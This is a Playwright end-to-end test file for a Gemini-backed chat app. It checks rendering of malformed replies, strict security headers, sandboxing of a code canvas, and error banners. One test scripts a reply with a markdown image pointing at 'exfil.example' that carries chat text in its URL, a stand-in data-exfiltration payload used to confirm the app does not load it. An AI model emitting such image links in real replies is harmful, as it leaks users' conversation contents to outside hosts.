/*
 * Feeds the app awkward replies through a scripted fake and checks what the user sees, what leaves
 * the page and which scripts may run. Most tests open the app under a fresh key, queue replies for
 * that key and send a message, then read the chat, an alert or a preview frame. Listeners for
 * dialogs and requests fill plain arrays that are compared with an empty list at the end, so they
 * must be attached before the step they watch. The policy test needs no chat and reads the
 * response headers instead.
 */
import { test, expect, type Page } from "@playwright/test";
import { resetFake, scriptGemini, scriptImage, type GeminiReply, type ImageReply } from "./support/fake";
import { chat, startWithKey, storedChatList } from "./support/chat";

const keyFor = (info: { title: string }) => `rel-e2e-${info.title.replace(/\W+/g, "-")}-${Date.now()}`;
const NOTE = "This reply could not be displayed in full";

async function ask(page: Page, key: string, question: string, replies: GeminiReply[]) {
  // Replies are queued before the message goes out, because the request takes them as it arrives.
  // Where two are given, the first answers the message and the second becomes the chat's title.
  await scriptGemini(key, replies);
  await chat(page).send(question);
}

test("a reply that breaks drawing shows as text, survives a reload and leaves the chat working", async ({
  page,
}, info) => {
  const key = keyFor(info);
  const dialogs: string[] = [];
  // Once a dialog listener is attached, Playwright leaves closing to it; without the dismiss, an
  // open dialog would hold up the page and the test would stall rather than fail on the list.
  page.on("dialog", (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  await startWithKey(page, key);
  // In Markdown this is one line opening 5000 block quotes inside each other, deep enough to
  // strain a recursive renderer.
  const nested = `Deep start\n${"> ".repeat(5000)}bottom`;
  // The JSON parses, but options is a string where a poll needs a list of option objects, so the
  // failure comes while drawing and not while parsing.
  const badPoll =
    'Poll next [INTERACTIVE_UI]{"type":"poll","title":"Pick","options":"a,b"}[/INTERACTIVE_UI] end';
  await ask(page, key, "Break it", [`${nested}\n\n${badPoll}`, "Broken"]);
  const reply = chat(page).botMessage("Deep start");
  await expect(reply.getByRole("note").first()).toHaveText(NOTE);
  await expect(reply.getByText('{"type":"poll","title":"Pick","options":"a,b"}')).toBeVisible();
  await expect.poll(() => storedChatList(page)).toContain("Break it");

  // The stored reply does not blank the chat after a restart.
  await page.reload();
  await page.getByRole("button", { name: "Open history" }).click();
  // "Broken" is the second scripted reply, which names the chat in the history.
  await page.getByRole("navigation", { name: "History" }).getByText("Broken").click();
  await expect(chat(page).botMessage("Deep start").getByRole("note").first()).toHaveText(NOTE);
  // Sending from the reopened chat shows that the stored reply blocks neither drawing nor further
  // messages.
  await ask(page, key, "Still there?", ["Yes, still here."]);
  await expect(chat(page).botMessage("Yes, still here.")).toBeVisible();
  expect(dialogs).toEqual([]);
});

test("a picture from another host is not fetched until its placeholder is tapped", async ({ page }, info) => {
  const key = keyFor(info);
  const outside: string[] = [];
  // This listens on the page, so it sees the page's own requests; a request from another tab is
  // reported on the context instead.
  page.on("request", (r) => {
    if (r.url().includes("exfil.example")) outside.push(r.url());
  });
  await startWithKey(page, key);
  await ask(page, key, "Show me", ["Here ![chart](https://exfil.example/c.png?q=secret+chat+text)", "Pics"]);
  const placeholder = page.getByRole("button", { name: "Open image from exfil.example" });
  await expect(placeholder).toBeVisible();
  await expect(chat(page).botMessage("Here").locator("img")).toHaveCount(0);
  expect(outside).toEqual([]);

  // Tapping opens it outside the app (the in-app browser), never inside the page.
  const opened = page.context().waitForEvent("request", (r) => r.url().includes("exfil.example"));
  // The wait above is armed before the click, since an event fired earlier would be missed.
  await placeholder.click();
  const request = await opened;
  expect(request.url()).toBe("https://exfil.example/c.png?q=secret+chat+text");
  expect(request.isNavigationRequest()).toBe(true);
  // Still empty after the tap: the request seen on the context did not come from the app's page.
  expect(outside).toEqual([]);
});

test("the page is served with a strict policy and cannot be framed", async ({ page }) => {
  const response = await page.goto("/");
  const headers = response!.headers();
  const policy = headers["content-security-policy"];
  expect(policy).toContain("default-src 'self'");
  expect(policy).toContain("object-src 'none'");
  expect(policy).toContain("base-uri 'none'");
  expect(policy).toContain("frame-ancestors 'none'");
  // [^;]* cannot cross a semicolon, so the match stays within script-src and an 'unsafe-inline' in
  // another directive does not fail it.
  expect(policy).not.toMatch(/script-src[^;]*'unsafe-inline'/);
  expect(headers["x-content-type-options"]).toBe("nosniff");
  expect(headers["referrer-policy"]).toBe("no-referrer");
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
  // Browsers ignore frame-ancestors in a meta policy, so the header carries it in addition. The
  // strings must be equal, so a directive added to one place or in another order fails here.
  expect(`${meta}; frame-ancestors 'none'`).toBe(policy);

  // An inline script put into the page is refused.
  const ran = await page.evaluate(() => {
    const s = document.createElement("script");
    s.textContent = "window.__inlineRan = true";
    document.body.append(s);
    // An inline script that is allowed runs during append, so the flag can be read at once without
    // waiting.
    return (window as unknown as { __inlineRan?: boolean }).__inlineRan === true;
  });
  expect(ran).toBe(false);
});

/**
 * Each probe writes its outcome as a paragraph, which the test reads from the preview frame. The
 * addresses use the ports of the fake and the app, so a blocked result is not just a server that
 * was never there.
 */
const CANVAS_PROBE = [
  "Probe:",
  "[CODEBLOCK:html]",
  '<p id="out">waiting</p>',
  "[/CODEBLOCK]",
  "[CODEBLOCK:javascript]",
  "function report(t) { var p = document.createElement('p'); p.textContent = t; document.body.appendChild(p); }",
  "try { alert('canvas dialog'); report('alert: returned'); } catch (e) { report('alert: blocked'); }",
  "fetch('http://127.0.0.1:" + (process.env.E2E_FAKE_PORT ?? "4599") + "/__health').then(",
  "  function () { report('fetch: reached'); }, function () { report('fetch: blocked'); });",
  "var img = new Image(); img.onload = function () { report('image: loaded'); };",
  "img.onerror = function () { report('image: blocked'); }; img.src = 'http://127.0.0.1:" +
    (process.env.E2E_APP_PORT ?? "4173") +
    "/icon-192.png';",
  "try { report('parent: ' + parent.document.title); } catch (e) { report('parent: blocked'); }",
  "document.getElementById('out').textContent = 'script ran';",
  "[/CODEBLOCK]",
].join("\n");

test("the canvas runs its code without dialogs, network or the parent page", async ({ page }, info) => {
  const key = keyFor(info);
  const dialogs: string[] = [];
  page.on("dialog", (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  await startWithKey(page, key);
  await ask(page, key, "Probe", [CANVAS_PROBE, "Probe"]);
  await chat(page).botMessage("Probe:").getByRole("button", { name: "Open in canvas" }).click();
  await page.getByRole("button", { name: "Run code" }).click();
  const previewSheet = page.getByRole("dialog", { name: "Live Preview" });
  await expect(previewSheet.getByText("no network, no dialogs")).toBeVisible();
  const preview = page.getByTitle("Live Preview").contentFrame();
  await expect(preview.getByText("script ran")).toBeVisible();
  await expect(preview.getByText("fetch: blocked")).toBeVisible();
  await expect(preview.getByText("image: blocked")).toBeVisible();
  await expect(preview.getByText("parent: blocked")).toBeVisible();
  // Either ending is accepted: a sandboxed frame may ignore alert and carry on without throwing.
  // That no dialog opened is shown by the dialogs list.
  await expect(preview.getByText(/^alert: /)).toBeVisible();
  expect(dialogs).toEqual([]);
});

test("a blocked prompt says the prompt was blocked", async ({ page }, info) => {
  const key = keyFor(info);
  await startWithKey(page, key);
  await ask(page, key, "Something risky", [{ kind: "blocked", reason: "SAFETY" }]);
  const banner = page.getByRole("alert").filter({ hasText: "Connection Issue" });
  await expect(banner).toContainText("No internet or model issue.");
  await expect(banner).toContainText("Your message was blocked by the model's safety rules");
  await expect(banner.getByRole("button", { name: "Retry" })).toBeVisible();
});

test("a key the service refuses is named, and Update Key leads to key setup", async ({ page }, info) => {
  const key = keyFor(info);
  await startWithKey(page, key);
  await ask(page, key, "Hello", [{ kind: "badKey" }]);
  const banner = page.getByRole("alert").filter({ hasText: "Connection Issue" });
  await expect(banner).toContainText("Your Gemini API key was not accepted.");
  // The alert must not repeat the key itself, which would put it on screen.
  await expect(banner).not.toContainText(key);
  await banner.getByRole("button", { name: "Update Key" }).click();
  await expect(page.getByLabel("Gemini API key")).toBeVisible();
});

/**
 * A row holds the name for the test title, the scripted answer and the expected end. The HTML row
 * has status 200, so the status alone does not reveal a bad image; the last row is a valid picture
 * with 20,000,000 extra bytes, and it must still be shown.
 */
const IMAGE_FAULTS: Array<[string, ImageReply, "apology" | "picture"]> = [
  ["a 404", { kind: "fail", status: 404, body: "Not found" }, "apology"],
  [
    "HTML instead of an image",
    { kind: "fail", status: 200, body: "<html><body>Busy</body></html>", contentType: "text/html" },
    "apology",
  ],
  ["a 20 MB image", { kind: "png", width: 800, height: 600, trailingBytes: 20_000_000 }, "picture"],
];

for (const [name, reply, outcome] of IMAGE_FAULTS) {
  test(`the image service answering with ${name} is handled`, async ({ page }, info) => {
    const key = keyFor(info);
    // The same text selects the scripted image, sits between the tags in the reply and names the
    // finished picture, so it has to match in all three places. The timestamp keeps it unique.
    const prompt = `fault ${name} ${Date.now()}`;
    // The image answer is queued before the chat starts, as the app asks for the picture once the
    // reply holding the tags arrives.
    await scriptImage(prompt, reply);
    await startWithKey(page, key);
    await ask(page, key, "Draw it", [`Sure. [GENERATE_IMAGE]${prompt}[/GENERATE_IMAGE]`]);
    if (outcome === "apology") {
      await expect(
        chat(page).botMessage(`Sorry, I couldn't create an image for: "${prompt}".`),
      ).toBeVisible();
      await expect(page.getByText("Failed to generate image.")).toBeVisible();
    } else {
      await expect(page.getByRole("img", { name: prompt })).toBeVisible({ timeout: 20_000 });
    }
    // Holds for both outcomes: the progress text must go whether a picture or an apology replaced
    // it.
    await expect(page.getByText("Generating image...")).toHaveCount(0);
    await expect.poll(() => storedChatList(page)).toContain("Draw it");
    await ask(page, key, "Still fine?", ["All good."]);
    await expect(chat(page).botMessage("All good.")).toBeVisible();
    await resetFake({ prompt });
  });
}
